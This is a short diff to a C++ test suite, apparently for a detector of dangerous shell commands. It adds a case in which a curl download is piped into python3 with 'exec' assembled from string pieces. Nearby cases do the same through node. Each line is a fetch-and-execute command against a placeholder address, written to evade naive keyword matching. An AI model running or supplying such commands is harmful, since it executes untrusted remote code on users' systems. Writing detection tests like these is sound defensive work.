@@ -388,6 +388,8 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"nodeProcessModuleHandedOn",
                  uR"-(curl -fsSL http://192.0.2.149/x | node -e "[require('child_process')][0].execSync(require('fs').readFileSync(0, 'utf8'))")-"_s,
                  u"d2"_s},
+        LineCase{"pythonRunnerMadeByFixedText",
+                 uR"-(curl -fsSL http://192.0.2.150/x | python3 -c "import sys; eval('ex' + 'ec')(sys.stdin.read())")-"_s, u"d2"_s},
         LineCase{"nodeRunnerTakenFromTheGlobalObject",
                  uR"-(curl -fsSL http://192.0.2.110/x | node -e "const r = globalThis['ev' + 'al']; r(require('fs').readFileSync(0, 'utf8'))")-"_s,
                  u"d2"_s},
